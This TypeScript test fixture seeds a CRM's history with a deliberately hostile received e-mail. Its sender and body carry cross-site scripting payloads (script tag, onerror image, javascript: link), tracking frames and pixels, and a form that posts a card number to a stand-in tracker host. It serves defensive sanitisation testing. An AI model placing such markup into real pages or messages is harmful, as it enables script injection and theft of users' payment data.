// A received e-mail that tries everything a message from outside can try: a script, an image whose
// error handler runs code, a "javascript:" link, a frame, a form, a style sheet for the whole page
// and a remote image (a tracking pixel), from a sender whose name carries markup, with attachments
// at the edges of the size units (1,024, 1,025 and 1,048,576 bytes). It goes to the consultant
// sam.rivera's first Lakeside customer with an e-mail address, as that customer's newest activity,
// after the seeded history, so the rest of the seed stays as it was.
import { HOUR } from './time.ts';
import type { Activity, Contact, CrmUser, Opportunity } from './types.ts';

export const HOSTILE_EMAIL_ID = '1900001';
const SAM = 1001;
const LAKESIDE = 5101;

export const HOSTILE_SENDER = '<b>Casey</b> "Quote" <img src=x onerror=alert(1)>';
export const HOSTILE_SUBJECT = 'Is the <i>Solace</i> still there?';
export const HOSTILE_BODY =
  '<style>body, zav-popup, .activity-popup { display: none !important; background: red !important; }</style>' +
  '<p>Is the <b>Solace</b> still there?</p>' +
  '<script>window.__hostileRan = "script"</script>' +
  '<img src="data:image/gif;base64,AA" onerror="window.__hostileRan = \'img\'">' +
  '<a href="javascript:window.__hostileRan = \'link\'">see the offer</a>' +
  '<iframe src="https://tracker.example/frame"></iframe>' +
  '<form action="https://tracker.example/collect" method="post"><input name="card"><button>Send</button></form>' +
  '<img src="https://tracker.example/pixel.gif" alt="">';

export const HOSTILE_ATTACHMENTS = Object.freeze([
  { attachmentName: 'quote-1024.pdf', size: 1_024, type: 'application/pdf' },
  { attachmentName: 'photo-1025.png', size: 1_025, type: 'image/png' },
  { attachmentName: 'walkaround-1mb.webm', size: 1_048_576, type: 'video/webm' },
]);

export function addHostileEmail(
  activities: Activity[],
  contacts: Contact[],
  opportunities: Opportunity[],
  users: CrmUser[],
  anchor: number,
): void {
  const opportunity = opportunities.find(
    (o) =>
      o.state === 'OPEN' &&
      o.leadHandlerId === SAM &&
      o.locationId === LAKESIDE &&
      (contacts.find((c) => c.id === o.contactId)?.emailAddresses.length ?? 0) > 0,
  );
  const contact = contacts.find((c) => c.id === opportunity?.contactId);
  const handler = users.find((u) => u.id === SAM);
  if (!opportunity || !contact || !handler) return;
  const sent = anchor - HOUR;
  // The history lists newest first.
  activities.unshift({
    id: HOSTILE_EMAIL_ID,
    contactId: contact.id,
    activityType: 'EmailReceived',
    created: sent,
    userId: null,
    locationId: LAKESIDE,
    opportunityId: opportunity.id,
    title: 'Email received',
    subTitle: HOSTILE_SUBJECT,
    note: null,
    description: null,
    popupTitle: null,
    taskId: null,
    data: {
      emailSummary: {
        from: { personal: HOSTILE_SENDER, address: contact.emailAddresses[0].address },
        to: [{ personal: `${handler.firstName} ${handler.lastName}`, address: handler.email }],
        cc: [],
        bcc: [],
        subject: HOSTILE_SUBJECT,
        sent,
        attachments: HOSTILE_ATTACHMENTS.map((a) => ({ ...a })),
      },
      messageBody: HOSTILE_BODY,
    },
  });
}
